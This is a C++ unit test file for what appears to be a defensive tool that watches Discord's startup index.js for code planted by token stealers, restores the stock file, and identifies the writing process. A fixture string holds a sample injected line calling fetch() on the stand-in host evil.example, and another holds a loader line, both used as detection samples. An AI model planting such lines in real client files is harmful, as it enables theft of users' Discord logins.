// The chat-client watch in the service on a fake person's files: people, rules and their records,
// the intake of write events, the looks that hand the writer over, the health line and alerts.
#include "service/client_host.h"

#include <fmt/format.h>

#include <algorithm>
#include <atomic>
#include <condition_variable>
#include <map>
#include <mutex>
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "clientfix/testing/fake_io.h"
#include "config/state.h"
#include "paths/paths.h"
#include "platform/fs.h"
#include "platform/testing/child_process.h"
#include "platform/testing/machine_root.h"

namespace veq::service {
namespace {

using namespace std::chrono_literals;
using ::testing::Contains;
using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::IsEmpty;

// The folder the audit rule goes on. The rule set and the client records compare it as this exact
// text, and kIndex lies below it, so a write to kIndex counts as one in an armed folder.
const std::string kModules = R"(C:\Users\alex\AppData\Local\Discord\app-1\modules)";
const std::string kIndex = kModules + R"(\discord_desktop_core-1\discord_desktop_core\index.js)";
// Judged as code: it sends a request out beside the client's own export line. The tests expect the
// link to be pulled out of it and the file to be put back.
const std::string kCode = "require('x');fetch(\"https://evil.example/k\");module.exports = require('./core.asar');";
// Only requires another file, so it is reported as a load: Code stays false and the file is left
// as it is.
const std::string kLoader = "require('C:/x.js');module.exports = require('./core.asar');";

// Both alert hooks fill this type into one vector, which keeps the order of alerts across them.
// Those from systemAlert carry no autopsy.
struct Alerted {
  std::string tier, title, summary;
  std::vector<alerts::BaitHit> hits;
  std::optional<alerts::Autopsy> autopsy;
};

// Runs a real ClientWatch on fake files, rules, process times and alert sinks, while the client
// records go through the real config state. The hooks capture this fixture, so the watch must be
// gone before the fixture's members are.
class ClientHostTest : public veq::testing::MachineRootFixture {
 protected:
  clientfix::testing::FakeFiles files;
  std::set<std::string> rules;
  // While set, setRule and clearRule both fail before they touch the rules, so the set stays as it
  // was.
  std::optional<Error> ruleErr;
  std::function<void()> ruleOn;  // the moment a rule is put on
  std::mutex mu;  // what the look tasks hand over
  std::vector<detect::Access> handed;
  std::vector<Alerted> alerted;
  std::vector<std::string> log;
  // A pid missing here makes createTime fail, as for a process that has ended.
  std::map<std::uint32_t, std::int64_t> started;  // pid -> creation time
  std::function<void()> afterRead;                 // after each read of a start-up file, in the look
  config::Config cfg;
  ClientDeps deps;  // what the watch was made with
  std::unique_ptr<ClientWatch> cw;

  void SetUp() override {
    MachineRootFixture::SetUp();
    cfg.User.SID = "S-1-5-21-1-1000";
    cfg.User.Profile = R"(C:\Users\alex)";
    cfg.User.LocalAppData = R"(C:\Users\alex\AppData\Local)";
    // The line ending is part of what a put-back must bring back: later tests compare the whole
    // text, "\r\n" included.
    files.files[kIndex] = std::string(clientfix::kStockLine) + "\r\n";
    ClientDeps d;
    d.log = [this](const std::string& l) {
      std::lock_guard lock(mu);
      log.push_back(l);
    };
    // Events with pid 1 therefore count as the service's own: they are consumed but start no look.
    d.self = 1;
    d.handle = [this](detect::Access a) {
      std::lock_guard lock(mu);
      handed.push_back(std::move(a));
    };
    d.alert = [this](std::string_view, std::string_view tier, std::string_view title, std::string_view summary,
                     std::vector<alerts::BaitHit> hits, std::optional<alerts::Autopsy> autopsy) {
      std::lock_guard lock(mu);
      alerted.push_back({std::string(tier), std::string(title), std::string(summary), std::move(hits), std::move(autopsy)});
    };
    d.systemAlert = [this](std::string_view, std::string_view tier, std::string_view title, std::string_view summary,
                           std::vector<alerts::BaitHit> hits) {
      std::lock_guard lock(mu);
      alerted.push_back({std::string(tier), std::string(title), std::string(summary), std::move(hits), std::nullopt});
    };
    d.createTime = [this](std::uint32_t pid) -> Result<std::int64_t> {
      auto it = started.find(pid);
      if (it == started.end()) return Fail("gone");
      return it->second;
    };
    // The client counts as installed while kIndex is among the fake files, so erasing that entry
    // stands for removing the client.
    d.find = [this](const config::UserInfo& u) -> std::vector<clientfix::File> {
      if (u.LocalAppData.empty() || !files.files.contains(kIndex)) return {};
      return {{"Discord", kIndex, kModules, {}}};
    };
    d.io = [this](const config::UserInfo&) {
      auto io = files.io();
      // The hook runs once the read has its result but before the watch receives it. A test can
      // thus change the file at a point where the watch still works with the earlier content.
      io.Read = [this, read = io.Read](std::string_view p, std::int64_t limit) {
        auto r = read(p, limit);
        if (afterRead) afterRead();
        return r;
      };
      return io;
    };
    d.hasRule = [this](std::string_view f, const config::UserInfo&) -> Result<bool> { return rules.contains(std::string(f)); };
    d.setRule = [this](std::string_view f, const config::UserInfo&) -> Status {
      if (ruleErr) return Fail(*ruleErr);
      rules.insert(std::string(f));
      // Runs with the rule already in the set and setRule not yet returned, so the watch can't
      // have moved on to recording the folder.
      if (ruleOn) ruleOn();
      return {};
    };
    d.clearRule = [this](std::string_view f, const config::UserInfo&) -> Status {
      if (ruleErr) return Fail(*ruleErr);
      rules.erase(std::string(f));
      return {};
    };
    // Shortened from 400, 1500 and 4000 ms, so a burst is over in well under a second.
    d.looks = {40ms, 150ms, 400ms};
    d.writerWait = 150ms;
    // Copied before the move, so that a test can change a few settings and build another watch on
    // the same hooks.
    deps = d;
    cw = std::make_unique<ClientWatch>(std::move(d));
  }
  void TearDown() override {
    // The destructor ends the looks and waits for them. The base teardown must come after it, or a
    // look could still be using what the base class takes down.
    cw.reset();
    MachineRootFixture::TearDown();
  }

  // Reads the stored state afresh, so it shows what was saved and not what the watch holds in
  // memory.
  std::vector<config::ClientDir> records() { return config::LoadState().value().ClientDirs; }
  // The image name carries the pid (pid 72 gives w72.exe), which lets a test recognise the writer
  // even when the pid itself is no longer reported. The default mask 0x2 counts as a write; Intake
  // passes 0x1 for one that doesn't.
  evtlog::ObjectAccess write(std::string name, std::uint32_t pid, Time at, std::uint32_t mask = 0x2) {
    evtlog::ObjectAccess a;
    a.Time = at;
    a.ObjectName = std::move(name);
    a.ProcessID = pid;
    a.ProcessName = fmt::format(R"(C:\Users\alex\w{}.exe)", pid);
    a.AccessMask = mask;
    return a;
  }
  // Polls until no look task runs, for 30 seconds at most. The ASSERT leaves only this helper: the
  // calling test goes on after a failure.
  void settle() {
    const auto until = std::chrono::steady_clock::now() + 30s;
    while (cw->looking() && std::chrono::steady_clock::now() < until) std::this_thread::sleep_for(10ms);
    ASSERT_FALSE(cw->looking());
  }
  void health(std::vector<std::string>* lines = nullptr) {
    cw->health(cfg, [&](const std::string& name, bool ok, const std::string& detail) {
      if (lines) lines->push_back(fmt::format("{} {} {}", name, ok, detail));
    });
  }
};

TEST_F(ClientHostTest, PeopleAreListedOnce) {
  ASSERT_TRUE(config::UpdateState([](config::State& s) -> Status {
    auto owner = [](std::string sid, std::string profile) {
      config::UserInfo u;
      u.SID = std::move(sid);
      u.Profile = std::move(profile);
      return u;
    };
    // Owner a has another SID but the configured user's profile in other letter case, so it is the
    // same person. Owner b has no profile and is dropped. Only c joins the configured user, who
    // comes first.
    s.BaitOwners["a"] = owner("S-a", R"(C:\USERS\ALEX)");
    s.BaitOwners["b"] = owner("S-b", "");
    s.BaitOwners["c"] = owner("S-c", R"(C:\Users\sam)");
    return {};
  }));
  auto p = cw->people(cfg);
  ASSERT_EQ(p.size(), 2u);
  EXPECT_EQ(p[0].SID, cfg.User.SID);
  EXPECT_EQ(p[1].SID, "S-c");
}

TEST_F(ClientHostTest, ArmingRecordsPutsBackAndPrunes) {
  health();
  // A second pass over an armed folder must change nothing: still one rule and one record, and no
  // line about a rule that was gone.
  health();
  EXPECT_THAT(rules, ElementsAre(kModules));
  ASSERT_EQ(records().size(), 1u);
  EXPECT_EQ(records()[0].SID, cfg.User.SID);
  EXPECT_THAT(log, ::testing::Not(Contains(HasSubstr("audit rule was gone"))));
  rules.clear();  // taken off by hand
  health();
  EXPECT_THAT(rules, ElementsAre(kModules));
  EXPECT_THAT(log, Contains("discord watch: the audit rule was gone from " + kModules +
                            " (Discord reinstalled, or the rule taken off): put back"));
  // The client goes: its folder no longer exists, and leaves the records untouched on disk.
  files.files.erase(kIndex);
  // The record goes without clearRule being called. The fake would have erased the entry, and the
  // check below still finds it.
  health();
  EXPECT_THAT(records(), IsEmpty());
  EXPECT_THAT(rules, ElementsAre(kModules));  // not touched: the folder is gone
}

TEST_F(ClientHostTest, PruningTakesOffRulesOfFoldersStillThere) {
  const std::string old = R"(C:\Users\alex\AppData\Local\Discord\app-0\modules)";
  ASSERT_TRUE(platform::MkdirAll(old));
  // Sets up what an earlier client version would leave: a folder on disk, its rule and its record,
  // with no start-up file found in it.
  rules.insert(old);
  ASSERT_TRUE(config::UpdateState([&](config::State& s) -> Status {
    s.ClientDirs.push_back({old, cfg.User.SID});
    return {};
  }));
  // Both directions fail now. The old record must survive, as it is what makes a later pass try
  // again, and the new folder gets none, so the count stays at one.
  ruleErr = Error("denied");
  health();
  EXPECT_EQ(records().size(), 1u);  // kept, tried again; the new folder couldn't be armed either
  EXPECT_THAT(log, Contains(HasSubstr("isn't watched any more, but its rule couldn't be taken off: denied")));
  ruleErr.reset();
  health();
  EXPECT_THAT(rules, ElementsAre(kModules));
  ASSERT_EQ(records().size(), 1u);
  EXPECT_EQ(records()[0].Path, kModules);
}

TEST_F(ClientHostTest, FolderIsArmedOnlyOnceItsRecordIsStored) {
  // The state can't be written: the rule goes on, but the folder isn't armed, so writes pass by.
  ASSERT_TRUE(platform::MkdirAll(paths::StateFile()));
  // A directory stands where the state file belongs, so saving the record fails after the rule has
  // gone on.
  health();
  EXPECT_THAT(rules, ElementsAre(kModules));
  EXPECT_FALSE(cw->audit(write(kIndex, 50, Now())));
  EXPECT_THAT(log, Contains(HasSubstr("the rule couldn't be recorded")));
  ASSERT_TRUE(platform::RemoveAll(paths::StateFile()));
  // The rule is in place already; this pass still has to store the missing record and arm the
  // folder.
  health();
  EXPECT_EQ(records().size(), 1u);
  // Pid 1 is the service itself, so true shows that the folder is armed without starting a look.
  EXPECT_TRUE(cw->audit(write(kIndex, 1, Now())));
}

TEST_F(ClientHostTest, AWriteTheMomentTheRuleIsOnIsHeardAndAFolderWhoseRuleFailsIsNot) {
  ruleErr = Error("denied");
  health();
  EXPECT_FALSE(cw->audit(write(kIndex, 50, Now())));
  ruleErr.reset();
  bool heard = false;
  // The folder must count as armed before its rule goes on, or this write would be lost. Together
  // with the test above this gives the order: arm, set the rule, record, and disarm if either step
  // fails. It also means clientMu can't be held across setRule, since audit needs the armed
  // folders it guards.
  ruleOn = [&] { heard = cw->audit(write(kIndex, 50, Now())); };
  health();
  EXPECT_TRUE(heard) << "a write between the rule going on and its record";
  EXPECT_EQ(records().size(), 1u);
}

TEST_F(ClientHostTest, Intake) {
  health();
  // The two flags differ: taken means the router's event was consumed, busy means a look at kIndex
  // was asked for. Every event in an armed folder is taken here, even those that lead to no look.
  struct Case {
    std::string name;
    evtlog::ObjectAccess a;
    bool taken, busy;
  };
  const Time t = Now();
  const Case cases[] = {
      {"own pid", write(kIndex, 1, t), true, false},
      {"read mask", write(kIndex, 50, t, 0x1), true, false},
      {"unarmed folder", write(R"(C:\Users\alex\AppData\Local\Discord\app-2\modules\x\discord_desktop_core\index.js)", 50, t),
       false, false},
      {"other file", write(kModules + R"(\discord_desktop_core-1\discord_desktop_core\core.asar)", 50, t), true, false},
      {"the folder itself: a file added", write(kModules + R"(\discord_desktop_core-1\DISCORD_DESKTOP_CORE)", 50, t, 0x4),
       true, true},
  };
  // The row that starts a look has to stay last, because kIndex would still be busy for a row
  // after it.
  for (const auto& c : cases) {
    EXPECT_EQ(cw->audit(c.a), c.taken) << c.name;
    EXPECT_EQ(cw->busy(kIndex), c.busy) << c.name;
  }
  settle();
  EXPECT_THAT(handed, IsEmpty());
}

TEST_F(ClientHostTest, CodeWrittenIsPutBackAndTheLastWriterHandedOver) {
  health();
  // The writer is picked by event time against the moment of the look. Pid 70 wrote at t-1s and 71
  // at t, so 71 is the latest not after it; the event at t+60s lies beyond any look this test
  // makes.
  const Time t = Now();
  started[70] = ToFiletime(t.Add(-10s));
  started[71] = ToFiletime(t.Add(-10s));
  started[72] = ToFiletime(t.Add(10s));  // started after its event: a reused pid
  EXPECT_TRUE(cw->audit(write(kIndex, 70, t.Add(-1s))));
  EXPECT_TRUE(cw->audit(write(kIndex, 71, t)));
  EXPECT_TRUE(cw->audit(write(kIndex, 72, t.Add(60s))));  // after the look: not the writer
  files.files[kIndex] = kCode;
  settle();
  ASSERT_EQ(handed.size(), 1u);
  const auto& a = handed[0];
  EXPECT_EQ(a.Op, detect::Op::Inject);
  EXPECT_EQ(a.PID, 71u);
  EXPECT_EQ(a.Created, started[71]);
  EXPECT_EQ(a.Path, kIndex);
  ASSERT_TRUE(a.Inject);
  EXPECT_TRUE(a.Inject->Code);
  EXPECT_TRUE(a.Inject->Restored);
  EXPECT_THAT(a.Inject->Links, ElementsAre("https://evil.example/k"));
  EXPECT_EQ(files.files[kIndex], std::string(clientfix::kStockLine) + "\r\n");
  // Not alerted again by the health pass, and the put-back is this writer's after a catch.
  health();
  EXPECT_THAT(alerted, IsEmpty());
  EXPECT_EQ(cw->afterCatch(cfg, t.Add(-10s), {71}).size(), 1u);
}

// The health check can meet code before the write's event is in: a file changed a moment ago is
// left to a look that waits for that event, and its writer is caught; without an event the look
// still puts the file back.
TEST_F(ClientHostTest, CodeTheCheckMeetsBeforeItsWritesEventIsCaughtWithItsWriter) {
  for (bool eventComes : {true, false}) {
    SCOPED_TRACE(eventComes);
    // With no ordinary wait, writerLate alone decides how long the look stays for the event: 30
    // seconds where one comes, 100 ms where none does.
    deps.writerWait = 0ms;
    deps.writerLate = eventComes ? 30s : 100ms;
    cw = std::make_unique<ClientWatch>(deps);
    handed.clear();
    alerted.clear();
    // A new watch has no armed folders. This pass arms them while the file is still stock, so that
    // the next pass is the one that meets code.
    health();
    const Time t = Now();
    started[70] = ToFiletime(t.Add(-10s));
    files.files[kIndex] = kCode;
    // One second old counts as changed a moment ago, which makes the check leave the file to a
    // look. HealthLinesAndAlerts sets no such time, and there the check alerts by itself.
    files.changed = t.Add(-1s);
    std::atomic<int> reads = 0;
    afterRead = [&] { ++reads; };
    health();
    // The check's read, the look's, and the look's read of what it put back.
    ASSERT_TRUE(veq::testing::WaitFor([&] { return reads >= 3; }, 30s));
    // Its writer's wait is over, and the look still waits for the event.
    if (eventComes) {
      EXPECT_FALSE(veq::testing::WaitFor([&] { return !cw->busy(kIndex); }, 1s));
      EXPECT_TRUE(cw->audit(write(kIndex, 70, t.Add(-1s))));
    }
    settle();
    // The hook refers to reads, which ends with this round of the loop. It is cleared only after
    // settle, when no look can be calling it.
    afterRead = nullptr;
    ASSERT_EQ(handed.size(), 1u);
    // Without an event no writer is known: the catch is still handed over once, with pid 0.
    EXPECT_EQ(handed[0].PID, eventComes ? 70u : 0u);
    ASSERT_TRUE(handed[0].Inject);
    EXPECT_TRUE(handed[0].Inject->Restored);
    EXPECT_THAT(alerted, IsEmpty());  // the catch tells, not the check
    EXPECT_EQ(files.files[kIndex], std::string(clientfix::kStockLine) + "\r\n");
  }
}

TEST_F(ClientHostTest, CodeWrittenAgainWhileTheWriterIsAwaitedIsLookedAtAgain) {
  health();
  const Time t = Now();
  started[80] = started[81] = ToFiletime(t.Add(-10s));
  EXPECT_TRUE(cw->audit(write(kIndex, 80, t)));
  files.files[kIndex] = kCode;
  // Right after the put-back was read back, another program writes code in; its event comes in
  // while the look still waits for the first writer's last events.
  int reads = 0;
  // Read 1 is the look finding the code, read 2 its check of the put-back. That second read still
  // returns stock text, so the look believes it is done. The hook calls audit on the look's own
  // thread, so a look must not hold clientMu while it reads.
  afterRead = [&] {
    if (++reads != 2) return;
    files.files[kIndex] = "//2\n" + kCode;
    // Dated a second ahead, so that the first catch keeps naming pid 80 and this event is left for
    // the second look.
    EXPECT_TRUE(cw->audit(write(kIndex, 81, Now().Add(1s))));
  };
  settle();
  ASSERT_EQ(handed.size(), 2u);
  EXPECT_EQ(handed[0].PID, 80u);
  EXPECT_EQ(handed[1].PID, 81u);
  EXPECT_EQ(files.files[kIndex], std::string(clientfix::kStockLine) + "\r\n");
}

TEST_F(ClientHostTest, BurstKeepsItsLastSixteenEventsAndOneLook) {
  health();
  const Time t = Now();
  // 30 events come in and 16 are kept. Were even one more kept, an event of pid 69 at t-1s would
  // be the last one before the look, and 69 would be named instead of 70.
  started[69] = started[70] = ToFiletime(t.Add(-10s));
  for (int i = 0; i < 14; ++i) EXPECT_TRUE(cw->audit(write(kIndex, 69, t.Add(-1s))));
  // The last 16 are all dated after the look: the first of them is named.
  for (int i = 0; i < 16; ++i) EXPECT_TRUE(cw->audit(write(kIndex, 70, t.Add(60s))));
  files.files[kIndex] = kCode;
  settle();
  ASSERT_EQ(handed.size(), 1u);
  EXPECT_EQ(handed[0].PID, 70u);
}

// Written files are looked at on the watch's few workers: at most that many at once however many
// files are written, each file once, and past the waiting bound a file is not looked at and the
// log says so.
TEST_F(ClientHostTest, AFloodOfWrittenFilesWaitsForTheFewLookers) {
  std::mutex gateMu;
  std::condition_variable gateCv;
  bool open = false;
  int inside = 0, most = 0;
  cw.reset();
  ClientDeps d = deps;
  d.lookers = 2;
  d.looksWaiting = 4;
  // Holds each look at a gate before its work and records the highest number inside together. The
  // health pass below runs with the gate shut, so it would hang if it went through this hook.
  d.safe = [&](std::string_view, const std::function<void()>& fn) {
    {
      std::unique_lock l(gateMu);
      most = std::max(most, ++inside);
      gateCv.notify_all();
      gateCv.wait(l, [&] { return open; });
    }
    // Runs outside the gate's mutex; holding it here would force the looks to run one by one.
    fn();
    std::lock_guard l(gateMu);
    --inside;
  };
  cw = std::make_unique<ClientWatch>(std::move(d));
  health();
  const Time t = Now();
  std::vector<std::string> paths;
  // These files are not in what find returns. They qualify by their name and by lying under the
  // armed folder.
  for (int i = 0; i < 8; ++i) {
    paths.push_back(fmt::format(R"({}\core-{}\discord_desktop_core\index.js)", kModules, i));
    files.files[paths.back()] = kCode;
    started[100 + i] = ToFiletime(t.Add(-10s));
  }
  // Two looks begin and are held; four files wait; the last two find no room.
  for (int i = 0; i < 2; ++i) EXPECT_TRUE(cw->audit(write(paths[i], 100 + i, t)));
  {
    // Both workers must be inside before more files are written, or the waiting room would fill
    // differently. With 2 running and 4 waiting, files 0 to 5 get a look and files 6 and 7 are
    // refused.
    std::unique_lock l(gateMu);
    ASSERT_TRUE(gateCv.wait_for(l, 30s, [&] { return inside == 2; }));
  }
  // A refused file's event is still consumed: audit returns true for all six.
  for (int i = 2; i < 8; ++i) EXPECT_TRUE(cw->audit(write(paths[i], 100 + i, t)));
  for (int i = 6; i < 8; ++i) {
    EXPECT_FALSE(cw->busy(paths[i])) << "a refused file's writes are not kept";
    std::lock_guard l(mu);
    EXPECT_THAT(log, Contains(HasSubstr(paths[i] + " was written, but 4 other written files wait for a look already")));
  }
  {
    std::lock_guard l(gateMu);
    open = true;
  }
  gateCv.notify_all();
  settle();
  EXPECT_EQ(most, 2);
  std::map<std::string, int> looked;
  for (const auto& a : handed) ++looked[a.Path];
  EXPECT_EQ(looked.size(), 6u);
  for (int i = 0; i < 6; ++i) EXPECT_EQ(looked[paths[i]], 1) << paths[i];
  EXPECT_EQ(files.files[paths[7]], kCode) << "a file with no look is left to the health check";
}

TEST_F(ClientHostTest, WriterWhosePidWasReusedIsGone) {
  health();
  const Time t = Now();
  // The process now under pid 72 began 10 seconds after the write, so it can't be the writer. The
  // handover then carries pid 0, Exited and the image name from the event, so that the unrelated
  // process isn't blamed.
  started[72] = ToFiletime(t.Add(10s));
  EXPECT_TRUE(cw->audit(write(kIndex, 72, t)));
  files.files[kIndex] = kCode;
  settle();
  ASSERT_EQ(handed.size(), 1u);
  EXPECT_EQ(handed[0].PID, 0u);
  EXPECT_TRUE(handed[0].Exited);
  EXPECT_EQ(handed[0].Image, R"(C:\Users\alex\w72.exe)");
}

TEST_F(ClientHostTest, LoaderIsHandedOverOnceAndStockIsNot) {
  health();
  started[80] = ToFiletime(Now().Add(-10s));
  files.files[kIndex] = kLoader;
  EXPECT_TRUE(cw->audit(write(kIndex, 80, Now())));
  settle();
  ASSERT_EQ(handed.size(), 1u);
  EXPECT_EQ(handed[0].PID, 80u);
  EXPECT_FALSE(handed[0].Inject->Code);
  EXPECT_THAT(handed[0].Inject->Loads, ElementsAre("C:/x.js"));
  EXPECT_EQ(files.files[kIndex], kLoader);
  std::vector<std::string> lines;
  health(&lines);
  EXPECT_THAT(alerted, IsEmpty());  // told by the look already
  // The line stays false as long as the loader is in the file, although the look's handover means
  // no second alert.
  EXPECT_THAT(lines, ElementsAre("Discord false the file Discord starts from loads something VEQ doesn't know: see the alert"));

  // Going back to stock is only logged: the count of handovers stays at one.
  files.files[kIndex] = std::string(clientfix::kStockLine);
  EXPECT_TRUE(cw->audit(write(kIndex, 80, Now())));
  settle();
  EXPECT_EQ(handed.size(), 1u);
  EXPECT_THAT(log, Contains("discord watch: " + kIndex + R"( written by C:\Users\alex\w80.exe: Discord's own)"));
}

TEST_F(ClientHostTest, HealthLinesAndAlerts) {
  std::vector<std::string> lines;
  health(&lines);
  EXPECT_THAT(lines, ElementsAre("Discord true nothing a stealer would put there in the file Discord starts from "
                                 "(checked every 5 minutes)"));
  // No write event and no recent change time here, so the health check puts the file back and
  // raises the critical alert itself.
  files.files[kIndex] = kCode;
  lines.clear();
  health(&lines);
  EXPECT_THAT(lines, ElementsAre("Discord false a stealer had changed Discord to steal your login: see the alert"));
  ASSERT_EQ(alerted.size(), 1u);
  const auto& c = alerted[0];
  EXPECT_EQ(c.tier, "critical");
  EXPECT_EQ(c.title, "Discord was changed to steal your Discord login");
  EXPECT_THAT(c.summary, ::testing::EndsWith(" Whatever changed it wasn't caught doing it (it ran before VEQ, or while VEQ "
                                             "wasn't watching): a stealer has been on this PC."));
  ASSERT_EQ(c.hits.size(), 1u);
  EXPECT_EQ(c.hits[0].ID, "client-code");
  EXPECT_EQ(c.hits[0].Name, "Discord (the file it starts from)");
  EXPECT_EQ(c.hits[0].Access, "inject");
  ASSERT_TRUE(c.autopsy);
  EXPECT_EQ(c.autopsy->Answer, "read");
  EXPECT_EQ(c.autopsy->Clients.size(), 1u);

  // The list of alerts is never cleared in this test, so the indexes follow the steps: 0 for code,
  // 1 for the unreadable file, 2 for the loader.
  files.readErr.emplace(kIndex, Error("refused"));
  lines.clear();
  health(&lines);
  EXPECT_THAT(lines, ElementsAre("Discord false VEQ can't check the file Discord starts from: see the alert"));
  ASSERT_EQ(alerted.size(), 2u);
  EXPECT_EQ(alerted[1].tier, "warn");
  EXPECT_EQ(alerted[1].title, "VEQ can't check Discord for a stealer's code");
  EXPECT_EQ(alerted[1].hits[0].Access, "inject-hide");
  EXPECT_FALSE(alerted[1].autopsy);

  files.readErr.clear();
  files.files[kIndex] = kLoader;
  health();
  ASSERT_EQ(alerted.size(), 3u);
  EXPECT_EQ(alerted[2].tier, "warn");
  EXPECT_EQ(alerted[2].title, "Discord was changed to load something VEQ doesn't know");
  EXPECT_EQ(alerted[2].hits[0].Access, "inject-load");
  EXPECT_THAT(alerted[2].summary, ::testing::EndsWith(" If you didn't just install a Discord mod, reinstall Discord and "
                                                      "change your Discord password."));

  // No client anywhere: no line at all.
  files.files.erase(kIndex);
  lines.clear();
  health(&lines);
  EXPECT_THAT(lines, IsEmpty());
}

TEST(ClientWriter, LastWriter) {
  const Time t = Time::FromUnix(1'800'000'000);
  // Builds a write by the pid, s seconds from the moment t that lastWriter is asked about.
  auto w = [&](std::uint32_t pid, int s) {
    ClientWrite c;
    c.event.ProcessID = pid;
    c.event.Time = t.Add(std::chrono::seconds(s));
    return c;
  };
  struct Case {
    std::string name;
    std::vector<ClientWrite> events;
    std::uint32_t pid;
  };
  // In the first row the offsets are -2, -1 and +5: the last is after t, so -1 wins and pid 2 is
  // named. The third row shows that the list need not be sorted. In the last row nothing lies at
  // or before t, so the first entry is returned.
  const Case cases[] = {
      {"latest not after", {w(1, -2), w(2, -1), w(3, 5)}, 2},
      {"equal times: the later in the list", {w(1, 0), w(2, 0)}, 2},
      {"out of order", {w(2, -1), w(1, -3)}, 2},
      {"all after: the first", {w(4, 1), w(5, 2)}, 4},
  };
  for (const auto& c : cases) EXPECT_EQ(lastWriter(c.events, t).event.ProcessID, c.pid) << c.name;
}

}  // namespace
}  // namespace veq::service
